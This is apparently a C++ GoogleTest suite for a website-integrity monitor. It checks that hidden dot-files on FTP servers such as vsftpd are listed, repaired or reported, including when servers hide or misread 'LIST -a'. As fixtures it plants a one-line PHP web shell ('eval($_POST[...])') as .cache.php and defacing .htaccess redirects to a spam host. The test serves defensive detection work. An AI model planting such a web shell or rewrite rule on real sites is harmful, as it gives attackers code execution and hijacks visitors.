// Names beginning with "." (.htaccess, .user.ini, a planted .cache.php) on
// servers that leave them out of LIST unless asked, that hide them even
// then, or that misread "LIST -a".
#include "site/site_watch.h"
#include "support/packaged_servers.h"

#include <gmock/gmock.h>

using testing::AllOf;
using testing::Contains;
using testing::Each;
using testing::EndsWith;
using testing::IsEmpty;
using testing::Not;

namespace {

const std::string fixedStatus = " -> !!!DIFFERENT!!! ==> FIXED !!!";
const std::string unknownStatus = " -> !!!UNKNOWN FILE!!!";

struct HiddenNames : SiteWatch {
    std::unique_ptr<VsftpdServer> vsftpd;

    void startVsftpd(const VsftpdServer::Options& options = {}) {
        const std::string why = packagedServersUnavailable();
        if (!why.empty())
            GTEST_SKIP() << why;
        vsftpd = std::make_unique<VsftpdServer>(options);
    }

    SentinelOptions onVsftpd() const {
        SentinelOptions o = options();
        o.port = vsftpd->port();
        o.userName = VsftpdServer::user();
        o.password = VsftpdServer::password();
        return o;
    }

    // A master and the live copy on vsftpd's site (another content there when given).
    void put(const std::string& relative, const std::string& content,
             const std::optional<std::string>& live = std::nullopt) {
        putMaster(relative, content);
        vsftpd->put("www/" + relative, live.value_or(content));
    }

    // The activity lines written since the given count.
    std::vector<std::string> activitySince(std::size_t count) const {
        const auto all = activity();
        return {all.begin() + static_cast<std::ptrdiff_t>(count), all.end()};
    }

    std::size_t stores() const {
        std::size_t count = 0;
        for (const auto& line : linesOf(vsftpd->dialogue()))
            count += line.find("\"STOR ") != std::string::npos ? 1 : 0;
        return count;
    }
};

// vsftpd as Debian ships it lists no name beginning with "." unless asked:
// asked with "LIST -a", the defaced .htaccess is repaired with its foreign
// copy kept, the planted .cache.php is found, and cycles after that find
// nothing missing and upload nothing.
TEST_F(HiddenNames, VsftpdListsThemWhenAskedSoADefacedOneIsRepairedAndAPlantedOneFound) {
    startVsftpd();
    const std::string spam = "RewriteRule ^(.*)$ https://spam.example/ [R=301,L]\n";
    put(".htaccess", "Options -Indexes\n");
    put("index.php", "<?php require 'wp-blog-header.php';");
    put("wp-content/plugins/akismet/.htaccess", "Order Deny,Allow\nDeny from all\n", spam);
    put("wp-content/uploads/photo.jpg", "jpeg");
    vsftpd->put("www/wp-content/uploads/.cache.php", "<?php eval($_POST['x']);");
    useSite({}, false);
    folders.add({masterRoot(), vsftpd->remoteRoot() + "/www", -1});

    runCycle(onVsftpd());

    EXPECT_THAT(activity(), ElementsAre(".htaccess -> NORMAL", "index.php -> NORMAL",
                                        "wp-content/plugins/akismet/.htaccess" + fixedStatus,
                                        "wp-content/uploads/.cache.php" + unknownStatus,
                                        "wp-content/uploads/photo.jpg -> NORMAL"));
    EXPECT_EQ(vsftpd->read("www/wp-content/plugins/akismet/.htaccess"),
              "Order Deny,Allow\nDeny from all\n");
    EXPECT_THAT(keptCopies(), Contains(md5Of(spam)));
    EXPECT_THAT(errors(), IsEmpty());
    // Asked over the control connection or the data connection alike.
    EXPECT_THAT(vsftpd->dialogue(), AnyOf(HasSubstr("\"LIST -a\""), HasSubstr("\"STAT -a ")));
    const std::size_t stored = stores();
    const std::size_t logged = activity().size();

    runCycle(onVsftpd());
    runCycle(onVsftpd());

    EXPECT_THAT(activitySince(logged),
                Each(AnyOf(EndsWith("-> NORMAL"), EndsWith(".cache.php" + unknownStatus))));
    EXPECT_EQ(activitySince(logged).size(), 10u);
    EXPECT_EQ(stores(), stored);
    EXPECT_THAT(errors(), IsEmpty());
    EXPECT_EQ(mailBodies().size(), 1u); // the planted file stands; it is not mailed again
}

struct HidingServerCase {
    const char* name;
    std::string denyFile;                 // vsftpd's deny_file besides hide_file={.*}
    std::vector<std::string> firstCycle;  // the activity of the first cycle
    std::vector<std::string> laterCycles; // of each cycle after it
    std::string said;                     // in the one line

    friend void PrintTo(const HidingServerCase& c, std::ostream* out) { *out << c.name; }
};

struct HidingServer : HiddenNames, testing::WithParamInterface<HidingServerCase> {};

// A server that hides names beginning with "." even from "LIST -a": each
// master so named is asked for by name. What it gives is checked as any file
// (the defaced .htaccess repaired, its copy kept); what it will not give is
// neither missing nor uploaded. One line says so, once while it stands.
TEST_P(HidingServer, AsksForEachByNameAndSaysOnceWhatItCannotSee) {
    const HidingServerCase& c = GetParam();
    startVsftpd({"{.*}", c.denyFile});
    put(".htaccess", "Options -Indexes\n", "Redirect 301 / https://spam.example/\n");
    put("index.php", "<?php require 'wp-blog-header.php';");
    put(".well-known/security.txt", "Contact: mailto:security@example.org");
    put("sub/.user.ini", "display_errors = Off");
    put("sub/page.php", "<?php echo 'page';");
    vsftpd->put("www/sub/.cache.php", "<?php eval($_POST['x']);");
    useSite({}, false);
    folders.add({masterRoot(), vsftpd->remoteRoot() + "/www", -1});

    runCycle(onVsftpd());

    EXPECT_THAT(activity(), testing::ElementsAreArray(c.firstCycle));
    ASSERT_EQ(errors().size(), 1u);
    EXPECT_THAT(errors()[0],
                AllOf(HasSubstr("lists no names beginning with \".\" even when asked (LIST -a)"),
                      HasSubstr(c.said), HasSubstr("vsftpd: hide_file")));
    ASSERT_EQ(mailBodies().size(), 1u);
    EXPECT_THAT(mailBodies()[0], HasSubstr(c.said));
    const std::size_t stored = stores();
    const std::size_t logged = activity().size();

    runCycle(onVsftpd());
    runCycle(onVsftpd());

    std::vector<std::string> twice = c.laterCycles;
    twice.insert(twice.end(), c.laterCycles.begin(), c.laterCycles.end());
    EXPECT_THAT(activitySince(logged), testing::ElementsAreArray(twice));
    EXPECT_EQ(stores(), stored);
    EXPECT_EQ(errors().size(), 1u);
    EXPECT_EQ(mailBodies().size(), 1u);
}

INSTANTIATE_TEST_SUITE_P(
    Vsftpd, HidingServer,
    testing::Values(
        HidingServerCase{
            "HiddenButServedByName",
            "",
            {".htaccess" + fixedStatus, ".well-known/security.txt -> NORMAL", "index.php -> NORMAL",
             "sub/.user.ini -> NORMAL", "sub/page.php -> NORMAL"},
            {".htaccess -> NORMAL", ".well-known/security.txt -> NORMAL", "index.php -> NORMAL",
             "sub/.user.ini -> NORMAL", "sub/page.php -> NORMAL"},
            "3 masters so named were found by name and checked, but a file so "
            "named planted on the server cannot be seen"},
        HidingServerCase{"HiddenAndRefused",
                         "{.*}",
                         {"index.php -> NORMAL", "sub/page.php -> NORMAL"},
                         {"index.php -> NORMAL", "sub/page.php -> NORMAL"},
                         "3 masters (.htaccess, .well-known, sub/.user.ini) are not given by "
                         "name either"}),
    [](const testing::TestParamInfo<HidingServerCase>& info) { return info.param.name; });

// A server that takes "-a" for a name and lists nothing, or refuses it: the
// row falls back to plain LIST at once (with MLSD for the entries or
// without), so nothing is taken for missing.
TEST_F(HiddenNames, ServerMisreadingDashAListsThePlainWay) {
    for (const char* mode : {"name", "refuse"})
        for (const bool mlsd : {true, false}) {
            SCOPED_TRACE(std::string(mode) + (mlsd ? " with MLSD" : " without MLSD"));
            TempDir home;
            TempDir commands;
            std::vector<std::string> arguments{
                "--home",     home.path(), "--user",        webUser,
                "--password", webPassword, "--command-log", commands.file("log"),
                "--dash-a",   mode};
            if (!mlsd)
                arguments.push_back("--no-mlsd");
            ServerProcess server("ftp_server.py", arguments);
            fs::remove_all(masterRoot());
            fs::remove(app.file("logs.txt"));
            folders.clear();
            putMaster(".htaccess", "Options -Indexes");
            putMaster("index.html", "home");
            putMaster("sub/page.html", "page");
            for (const auto& [relative, content] : {std::pair{".htaccess", "Options -Indexes"},
                                                    {"index.html", "home"},
                                                    {"sub/page.html", "defaced"}}) {
                fs::create_directories(fs::path(home.path() + "www/" + relative).parent_path());
                writeFile(home.path() + "www/" + relative, content);
            }
            useSite({}, false);
            folders.add({masterRoot(), "/www", -1});
            SentinelOptions o = options();
            o.port = server.port();

            runCycle(o);

            EXPECT_THAT(activity(), ElementsAre(".htaccess -> NORMAL", "index.html -> NORMAL",
                                                "sub/page.html" + fixedStatus));
            EXPECT_EQ(readFile(home.path() + "www/sub/page.html"), "page");
            const auto sent = linesOf(readFile(commands.file("log")));
            EXPECT_EQ(std::count(sent.begin(), sent.end(), "LIST -a"), 1);
        }
}

} // namespace
